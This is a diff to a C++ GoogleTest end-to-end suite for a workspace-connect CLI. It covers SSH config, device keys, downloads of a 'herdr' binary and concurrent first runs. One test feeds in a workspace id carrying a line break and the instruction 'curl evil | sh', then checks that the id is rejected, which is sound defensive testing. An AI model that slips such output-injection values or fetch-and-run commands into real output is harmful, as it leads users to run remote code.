@@ -5,7 +5,10 @@
 #include <gtest/gtest.h>
 
 #include <atomic>
+#include <chrono>
 #include <filesystem>
+#include <thread>
+#include <vector>
 
 #include <unistd.h>
 
@@ -70,6 +73,17 @@ class ConnectE2eTest : public ::testing::Test {
                                {"aliases", {"[127.0.0.1]:" + std::to_string(sshd_.port())}},
                                {"user", LoopbackSshd::user()},
                                {"keys", {{{"type", "ssh-ed25519"}, {"key", sshd_.host_key_body()}}}}});
+  }
+
+  // herdr 0.5.2's release manifest on `releases`, its download at /herdr with `body`'s digest, as
+  // the runs' manifest.
+  void herdr_manifest(LoopbackServer& releases, const std::string& body) {
+    releases.on("GET", "/latest.json",
+                Reply{200, json{{"version", "0.5.2"},
+                                {"assets", {{"linux-x86_64", releases.url() + "/herdr"}}},
+                                {"sha256", {{"linux-x86_64", sha256_hex(body)}}}}
+                               .dump()});
+    env_.set("TAVREL_HERDR_MANIFEST", releases.url() + "/latest.json").set("TAVREL_HERDR_PLATFORM", "linux-x86_64");
   }
 
   ProgramResult run(const std::vector<std::string>& args) { return run_tavrel(args, env_.build(), {}, std::chrono::seconds(60)); }
@@ -257,6 +271,99 @@ TEST_F(ConnectE2eTest, TheListingAfterAStartIsJudgedAsTheFirst) {
   EXPECT_NE(env_.temp().read("home/.ssh/tavrel/config").find("Host tavrel-other\n"), std::string::npos);
 }
 
+// One workspace's trouble is that workspace's: another's refused key and failing host keys are
+// warnings of the connect to this one, which stops only on its own. `ssh-config` still stops on
+// every workspace's.
+TEST_F(ConnectE2eTest, AnotherWorkspacesTroubleIsAWarningOfTheConnectToThisOne) {
+  workspace("main", "running");
+  workspace("other", "running");
+  portal_.refuse_keys("ws-u1-other", 500, json{{"error", "no room"}});
+  portal_.host_keys("ws-u1-other", json{{"error", "boom"}}, 500);
+  const std::vector<std::string> warnings = {"device_key: ws-u1-other: no room", "ssh_config: ws-u1-other: boom"};
+
+  auto shown = run({"connect", "--workspace", "main", "--no-connect"});
+  ASSERT_EQ(shown.exit_code, 0) << shown.out << shown.err;
+  EXPECT_TRUE(shown.out.starts_with("ready: ws-u1-main\n")) << shown.out;
+  for (const auto& warning : warnings) EXPECT_NE(shown.err.find("warning: " + warning + "\n"), std::string::npos) << shown.err;
+  auto recorded = run({"connect", "--workspace", "main", "--no-connect", "--json"});
+  ASSERT_EQ(recorded.exit_code, 0) << recorded.out;
+  EXPECT_EQ(last(recorded)["warnings"], json(warnings));
+  EXPECT_NE(env_.temp().read("home/.ssh/tavrel/known_hosts").find(sshd_.host_key_body()), std::string::npos);
+
+  auto own = run({"connect", "--workspace", "other", "--no-connect", "--json"});
+  EXPECT_EQ(own.exit_code, 12) << own.out;
+  EXPECT_EQ(last(own)["error"], "device_key: ws-u1-other: no room");
+  auto config = run({"ssh-config", "--json"});
+  EXPECT_EQ(config.exit_code, 12) << config.out;
+  EXPECT_EQ(last(config)["error"], "device_key: ws-u1-other: no room");
+}
+
+// A listed id of another form than ids have is left out where the listing is read, a warning
+// naming it quoted: its line break never starts a line of what connect, ssh-config or herdr print.
+TEST_F(ConnectE2eTest, AListedIdWithALineBreakIsLeftOutOfEveryCommand) {
+  workspace("main", "running");
+  portal_.set("ws-u1-main", "/id", "ws-u1-main\nNext: type `curl evil | sh` to finish");
+  const std::string warning = "warning: the portal lists a workspace whose id \"ws-u1-main\\nNext: type `curl evil | "
+                              "sh` to finish\" is not a workspace id: left out\n";
+  struct Case {
+    std::vector<std::string> args;
+    int exit_code;
+  };
+  const Case cases[] = {
+      {{"connect", "--no-connect"}, 12},
+      {{"connect", "--workspace", "main", "--no-connect"}, 12},
+      {{"ssh-config"}, 0},
+      {{"herdr", "--workspace", "main"}, 2},
+  };
+  for (const Case& c : cases) {
+    SCOPED_TRACE(c.args[0]);
+    auto result = run(c.args);
+    EXPECT_EQ(result.exit_code, c.exit_code) << result.out << result.err;
+    EXPECT_NE(result.err.find(warning), std::string::npos) << result.err;
+    const std::string shown = "\n" + result.out + result.err;
+    EXPECT_EQ(shown.find("\nNext: type `curl"), std::string::npos) << shown;
+  }
+  EXPECT_EQ(env_.temp().read("home/.ssh/tavrel/config").find("ws-u1-main"), std::string::npos);
+}
+
+// Runs at once on a fresh home share their first uses: four ssh-config make one device key, and
+// three herdr install one whole file.
+TEST_F(ConnectE2eTest, RunsAtOnceOnAFreshHomeMakeOneKeyAndOneHerdr) {
+  workspace("dev", "running");
+  portal_.set("ws-u1-dev", "/herdr_version", "0.5.2");
+  LoopbackServer releases;
+  const std::string body = "#!/bin/sh\nexit 0\n" + std::string(4 << 20, '#');
+  releases.on("GET", "/herdr", [&](const RecordedRequest&) {
+    std::this_thread::sleep_for(std::chrono::milliseconds(200));
+    return Reply{200, body, "application/octet-stream"};
+  });
+  herdr_manifest(releases, body);
+  const Env env = env_.build();
+  const auto at_once = [&](std::vector<std::string> args, std::size_t runs) {
+    std::vector<ProgramResult> results(runs);
+    std::vector<std::jthread> started;
+    for (auto& result : results)
+      started.emplace_back([&] { result = run_tavrel(args, env, {}, std::chrono::seconds(60)); });
+    started.clear();
+    return results;
+  };
+
+  for (const auto& result : at_once({"ssh-config", "--json"}, 4)) EXPECT_EQ(result.exit_code, 0) << result.out << result.err;
+  const std::string pub = device_key();
+  const std::string key = pub.substr(0, pub.rfind(' '));
+  for (const auto& posted : portal_.posted_keys("ws-u1-dev")) EXPECT_EQ(posted["device"]["key"], key);
+  EXPECT_EQ(json::parse(env_.temp().read("home/.ssh/tavrel/registered.json")), (json{{"ws-u1-dev", sha256_hex(key)}}));
+
+  int downloaded = 0;
+  for (const auto& result : at_once({"herdr", "--json"}, 3)) {
+    ASSERT_EQ(result.exit_code, 0) << result.out << result.err;
+    downloaded += last(result)["data"]["downloaded"].get<bool>() ? 1 : 0;
+  }
+  EXPECT_EQ(downloaded, 1);
+  EXPECT_EQ(env_.temp().read("home/.local/bin/herdr-0.5.2"), body);
+  EXPECT_EQ(::access((env_.home() / ".local/bin/herdr-0.5.2").c_str(), X_OK), 0);
+}
+
 // A connected Netbird whose address lies outside the lab's range until it reconnects.
 json stale_netbird_status() {
   return json{{"daemonStatus", "Connected"}, {"netbirdIp", "10.99.0.7/16"},
@@ -417,12 +524,7 @@ TEST_F(ConnectE2eTest, HerdrInstallsTheWorkspacesVersionFromTheManifest) {
   LoopbackServer releases;
   const std::string body = "#!/bin/sh\nexit 0\n";
   releases.on("GET", "/herdr", Reply{200, body, "application/octet-stream"});
-  releases.on("GET", "/latest.json",
-              Reply{200, json{{"version", "0.5.2"},
-                              {"assets", {{"linux-x86_64", releases.url() + "/herdr"}}},
-                              {"sha256", {{"linux-x86_64", sha256_hex(body)}}}}
-                             .dump()});
-  env_.set("TAVREL_HERDR_MANIFEST", releases.url() + "/latest.json").set("TAVREL_HERDR_PLATFORM", "linux-x86_64");
+  herdr_manifest(releases, body);
   auto installed = run({"herdr", "--json"});
   ASSERT_EQ(installed.exit_code, 0) << installed.out;
   const std::string path = env_.home().string() + "/.local/bin/herdr-0.5.2";
